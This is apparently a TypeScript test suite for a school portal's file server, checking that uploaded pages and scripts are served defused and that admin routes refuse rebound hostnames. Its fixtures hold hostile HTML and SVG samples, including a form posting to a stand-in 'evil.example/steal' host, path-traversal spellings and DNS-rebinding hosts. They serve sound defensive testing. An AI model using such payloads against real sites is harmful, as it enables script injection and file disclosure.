import type { LightMyRequestResponse } from 'fastify';
import { request as httpRequest, type IncomingHttpHeaders } from 'node:http';
import type { AddressInfo } from 'node:net';
import { mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { adminHeaders } from './admin';
import { FILE_CSP } from './fileRules';
import { serverPerTest } from './testing/harness';

const HOSTILE_HTML = '<!DOCTYPE html><form action="https://evil.example/steal" method="post"><input name="t"></form><script src="evil.js"></script><script>parent.document.title="owned"</script>';
const HOSTILE_SVG = '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"><script>alert(2)</script><foreignObject><form action="https://evil.example/"></form></foreignObject></svg>';
const PDF = '%PDF-1.4\n1 0 obj <<>> endobj\ntrailer <<>>\n%%EOF\n';

let dist: string;
let filesDir: string;

beforeAll(() => {
  dist = mkdtempSync(join(tmpdir(), 'dist-'));
  writeFileSync(join(dist, 'index.html'), '<!DOCTYPE html><title>app</title>');
  mkdirSync(join(dist, '_expo', 'static', 'js'), { recursive: true });
  writeFileSync(join(dist, '_expo', 'static', 'js', 'main.js'), 'console.log(1)');
});

afterAll(() => rmSync(dist, { recursive: true, force: true }));

const server = serverPerTest({ tempFiles: 'served-files-' });

beforeEach(async () => {
  ({ filesDir } = await server.start({ distDir: dist }));
  // A file beside the files folder, which no address may reach.
  writeFileSync(join(filesDir, '..', 'secret.html'), HOSTILE_HTML);
  const put = (path: string, content: string | Buffer) => {
    mkdirSync(join(filesDir, path, '..'), { recursive: true });
    writeFileSync(join(filesDir, path), content);
  };
  put('uploads/k/evil.html', HOSTILE_HTML);
  put('uploads/k/evil.js', 'parent.document.title="owned"');
  put('uploads/k/index.html', HOSTILE_HTML);
  put('uploads/k/evil.svg', HOSTILE_SVG);
  put('news/a.png', Buffer.from('89504e470d0a1a0a', 'hex'));
  put('mail/fees & dues.pdf', PDF);
  put('mail/notes.txt', 'plain words');
  put('mail/marks.csv', 'a,b\n1,2\n');
});

const get = (url: string, headers: Record<string, string> = {}) => server.get(url, undefined, headers);
const disposition = (r: { headers: IncomingHttpHeaders | LightMyRequestResponse['headers'] }) => String(r.headers['content-disposition'] ?? '');

interface RawAnswer {
  statusCode: number;
  headers: IncomingHttpHeaders;
  body: string;
}

/** Over a socket, the path exactly as written (an injected request would resolve its dot segments first); no Host unless given. */
async function raw(method: 'GET' | 'HEAD' | 'POST', path: string, headers: Record<string, string> = {}, body?: string): Promise<RawAnswer> {
  const { app } = server;
  const address = (app.server.address() ?? (await app.listen({ port: 0, host: '127.0.0.1' }), app.server.address())) as AddressInfo;
  return new Promise((resolve, reject) => {
    const req = httpRequest({ host: '127.0.0.1', port: address.port, method, path, headers, setHost: false }, (res) => {
      const chunks: Buffer[] = [];
      res.on('data', (c: Buffer) => chunks.push(c));
      res.on('end', () => resolve({ statusCode: res.statusCode ?? 0, headers: res.headers, body: Buffer.concat(chunks).toString('utf8') }));
    });
    req.on('error', reject);
    req.end(body);
  });
}

/** A file answer hands a page or a script out only as text to save, under the sandboxing policy. */
function expectDefused(response: { headers: IncomingHttpHeaders | LightMyRequestResponse['headers'] }) {
  expect(response.headers['content-security-policy']).toBe(FILE_CSP);
  expect(response.headers['content-type']).toBe('text/plain; charset=utf-8');
  expect(disposition(response)).toMatch(/^attachment;/);
}

describe('every spelling of the files path', () => {
  // "served": the file itself, defused; "refused": no file and not the app's page either.
  const spellings: [string, 'served' | 'refused'][] = [
    ['/files/uploads/k/evil.html', 'served'],
    ['/api/files/uploads/k/evil.html', 'served'],
    ['/api//files/uploads/k/evil.html', 'served'],
    ['/%66iles/uploads/k/evil.html', 'refused'],
    ['/fil%65s/uploads/k/evil.html', 'refused'],
    ['/api/%66iles/uploads/k/evil.html', 'served'],
    ['/api//%66iles/uploads/k/evil.html', 'served'],
    ['/%61pi/files/uploads/k/evil.html', 'served'],
    ['/%61pi//files/uploads/k/evil.html', 'served'],
    ['/api/fil%65s/uploads/k/evil.html', 'served'],
    ['/api/fi%6Ces/uploads/k/evil.html', 'served'],
    ['/api/fi%6ces/uploads/k/evil.html', 'served'],
    ['/%61%70%69/%66%69%6C%65%73/uploads/k/evil.html', 'served'],
    ['/api/files/%75ploads/k/evil.html', 'served'],
    ['/api/files/uploads/k/evil%2Ehtml', 'served'],
    ['/api/files/uploads/k/evil.%68tml', 'served'],
    ['/files/uploads/k/evil%2ehtml', 'served'],
    ['/files/uploads%2Fk%2Fevil.html', 'refused'],
    ['/api/files/uploads%2fk%2Fevil.html', 'served'],
    ['/files%2Fuploads/k/evil.html', 'refused'],
    ['/api%2Ffiles/uploads/k/evil.html', 'refused'],
    ['/api/%2566iles/uploads/k/evil.html', 'refused'],
    ['/api///files/uploads/k/evil.html', 'refused'],
    ['//files/uploads/k/evil.html', 'refused'],
    ['/FILES/uploads/k/evil.html', 'refused'],
    ['/api/Files/uploads/k/evil.html', 'refused'],
    ['/web/../files/uploads/k/evil.html', 'refused'],
    ['/files/news/../uploads/k/evil.html', 'served'],
    ['/api/files/news/%2e%2e/uploads/k/evil.html', 'served'],
    ['/api/files/news/%2E%2E%2Fuploads/k/evil.html', 'served'],
    ['/files/%2e%2e/secret.html', 'refused'],
    ['/files/news/%2e%2e/%2E%2E/secret.html', 'refused'],
    ['/api/files/..%2Fsecret.html', 'refused'],
    ['/api//files/news%2f%2e%2e%2f%2e%2e%2fsecret.html', 'refused'],
    ['/%61pi/files/%252e%252e/secret.html', 'refused'],
    ['/assets/%2e%2e/api/files/uploads/k/evil.html', 'refused'],
    ['/files/uploads/k/evil.html?x=.pdf', 'served'],
    ['/api/files/uploads/k/evil.js', 'served'],
    ['/api//%66iles/uploads/k/evil.svg', 'served'],
    ['/files/uploads/k/', 'refused'],
    ['/api/files/uploads/k/', 'refused'],
  ];

  it.each(spellings)('%s: %s', async (url, expected) => {
    for (const method of ['GET', 'HEAD'] as const) {
      const response = await raw(method, url, { host: 'localhost' });
      // Whatever answers, a file's bytes never come with the app's policy, nor as a page.
      expect(response.headers['content-type'] ?? '').not.toMatch(/html|svg|xml|javascript/);
      expect(response.body).not.toContain('<title>app</title>');
      if (response.statusCode === 200) expect(response.headers['content-security-policy']).toBe(FILE_CSP);
      if (expected === 'served') {
        expect(response.statusCode).toBe(200);
        expectDefused(response);
        if (method === 'GET') expect(response.body).toMatch(/owned|alert/);
      } else {
        expect(response.statusCode).toBeGreaterThanOrEqual(400);
        expect(response.body).not.toMatch(/owned|alert/);
      }
    }
  });

  it('names the file to save in plain letters and in full', async () => {
    const response = await get('/files/uploads/k/evil.svg');
    expect(disposition(response)).toBe(`attachment; filename="evil.svg"; filename*=UTF-8''evil.svg`);
    writeFileSync(join(filesDir, 'mail', 'جدول "1".html'), HOSTILE_HTML);
    const named = await get(`/files/mail/${encodeURIComponent('جدول "1".html')}`);
    expect(disposition(named)).toBe(`attachment; filename="____ _1_.html"; filename*=UTF-8''${encodeURIComponent('جدول "1".html')}`);
  });
});

describe('what is shown in place', () => {
  it.each([
    ['/files/mail/fees%20%26%20dues.pdf', 'application/pdf'],
    ['/api//files/mail/fees%20&%20dues.pdf', 'application/pdf'],
    ['/files/news/a.png', 'image/png'],
    ['/api/files/news/a.png', 'image/png'],
    ['/files/mail/notes.txt', 'text/plain'],
  ])('%s keeps its type, is not a download, and runs nothing', async (url, type) => {
    const response = await get(url);
    expect(response.statusCode).toBe(200);
    expect(response.headers['content-type']).toContain(type);
    expect(response.headers['content-disposition']).toBeUndefined();
    expect(response.headers['content-security-policy']).toBe(FILE_CSP);
    expect(FILE_CSP).toMatch(/^sandbox;.*form-action 'none'.*frame-ancestors 'self'/);
    expect(FILE_CSP).not.toMatch(/script-src|allow-/);
  });

  it('anything else is a download of its own type', async () => {
    const response = await get('/files/mail/marks.csv');
    expect(response.headers['content-type']).toContain('text/csv');
    expect(disposition(response)).toBe(`attachment; filename="marks.csv"; filename*=UTF-8''marks.csv`);
  });

  it('a missing file is a 404 under the same policy', async () => {
    for (const url of ['/files/mail/missing.pdf', '/api/files/mail/missing.html']) {
      const response = await get(url);
      expect(response.statusCode).toBe(404);
      expect(response.headers['content-security-policy']).toBe(FILE_CSP);
    }
  });
});

describe('uploads of pages and pictures that carry script', () => {
  function multipart(fileName: string, content: string, folderId: number) {
    const boundary = '----files-test';
    const data = { FolderID: String(folderId), SchoolDivisionGradeSubjectID: null, SubjectID: null, EmployeeID: null, TeacherID: null, Path: '/userfiles/MediaLibrary/' };
    const payload =
      `--${boundary}\r\nContent-Disposition: form-data; name=""; filename="${fileName}"\r\nContent-Type: application/octet-stream\r\n\r\n${content}` +
      `\r\n--${boundary}\r\nContent-Disposition: form-data; name="data"\r\n\r\n${JSON.stringify(data)}\r\n--${boundary}--\r\n`;
    return { payload, headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } };
  }

  it.each([
    ['lesson.html', HOSTILE_HTML],
    ['Lesson.HTM', HOSTILE_HTML],
    ['page.xhtml', HOSTILE_HTML],
    ['chart.svg', HOSTILE_SVG],
    ['helper.js', 'parent.document.title="owned"'],
    ['module.mjs', 'parent.document.title="owned"'],
  ])('%s is stored, listed as text and served only as text to save', async (fileName, content) => {
    const token = await server.tokenFor('teacher.rania');
    const folders = await server.get(
      '/api/Mateials/GetSubjectFiles?TeacherID=2002&SemetserID=&EducationalYearID=8&SubjectID=3&GradeID=108&EducationalSystemID=1&GradeBranchID=1&StudentRegistrationID=0&SectionID=0',
      token,
    );
    const folderId = (folders.json() as { FolderID: number }[])[0].FolderID;
    const upload = multipart(fileName, content, folderId);
    const sent = await server.inject({ method: 'POST', url: '/api//Default/UploadMaterialsFiles', token, ...upload });
    expect(sent.statusCode).toBe(200);

    const listing = await server.get(`/api//Default/GetFiles?FolderID=${folderId}`, token);
    const stored = (listing.json() as { files: { FilePath: string; MaterialTitle: string; MIMEType: string }[] }).files.find((f) => f.MaterialTitle === fileName);
    expect(stored?.MIMEType).toBe('text/plain');
    const segments = stored!.FilePath.split('/').map(encodeURIComponent);
    for (const url of [`/files/${segments.join('/')}`, `/api/%66iles/${segments.join('/')}`, `/%61pi//files/${segments.join('/')}`]) {
      const response = await get(url);
      expect(response.statusCode).toBe(200);
      expectDefused(response);
      expect(response.body).toBe(content);
    }
  });
});

describe('the web build around the app', () => {
  it('robots.txt keeps every page out of search engines', async () => {
    const response = await get('/robots.txt');
    expect(response.statusCode).toBe(200);
    expect(response.headers['content-type']).toContain('text/plain');
    expect(response.body).toBe('User-agent: *\nDisallow: /\n');
  });

  it.each(['/_expo/static/js/old-bundle.js', '/_expo/static/js/', '/assets/assets/images/missing.png', '/favicon-32.png', '/manifest.json', '/inbox/picture.jpg'])(
    '%s, a build file that is not there, is a 404',
    async (url) => {
      const response = await get(url);
      expect(response.statusCode).toBe(404);
      expect(response.body).not.toContain('<title>app</title>');
    },
  );

  it.each(['/', '/inbox/mail/12', '/children/homework-calendar/84001/2024-09-10', '/document?url=https%3A%2F%2Fx.test%2Fa.pdf', '/catalogue'])(
    '%s, an address of the app, gets its page',
    async (url) => {
      const response = await get(url);
      expect(response.statusCode).toBe(200);
      expect(response.body).toContain('<title>app</title>');
    },
  );

  it('a file of the build that is there is served', async () => {
    expect((await get('/_expo/static/js/main.js')).body).toBe('console.log(1)');
  });
});

describe('admin routes and the name the request was sent to', () => {
  it.each([
    ['localhost', 'localhost', undefined, 200],
    ['localhost with a port', 'localhost:8080', undefined, 200],
    ['127.0.0.1 with a port', '127.0.0.1:8080', undefined, 200],
    ['[::1] with a port', '[::1]:8080', undefined, 200],
    ['the same origin', 'localhost:8080', 'http://localhost:8080', 200],
    ['a rebound name', 'rebind.attacker.test:8080', undefined, 403],
    ['a rebound name with its own origin', 'rebind.attacker.test:8080', 'http://rebind.attacker.test:8080', 403],
    ['a name ending like this machine', 'evil-localhost:8080', undefined, 403],
    ['a name under localhost', 'localhost.attacker.test', undefined, 403],
    ['another address of this machine', '127.0.0.2:8080', undefined, 403],
    ['a local name with a foreign origin', 'localhost:8080', 'http://rebind.attacker.test:8080', 403],
    ['a local name with another local port', 'localhost:8080', 'http://localhost:3000', 403],
    ['an opaque origin', 'localhost:8080', 'null', 403],
    // Node itself answers a request without a Host with 400, before any route.
    ['no name at all', undefined, undefined, 400],
  ])('%s', async (_name, host, origin, expected) => {
    const headers: Record<string, string> = { ...adminHeaders, 'content-type': 'application/json' };
    if (host !== undefined) headers.host = host;
    if (origin !== undefined) headers.origin = origin;
    const password = await raw('POST', '/__admin/password', headers, JSON.stringify({ username: 'parent.huda', password: 'changed-elsewhere' }));
    const push = await raw('POST', '/__admin/push', headers, JSON.stringify({ to: 'parent.huda', title: 't', body: 'b', navigation: 'inbox_view' }));
    expect([password.statusCode, push.statusCode]).toEqual([expected, expected]);
    const signIn = await server.login('parent.huda');
    expect(signIn.statusCode).toBe(expected === 200 ? 401 : 200);
  });
});
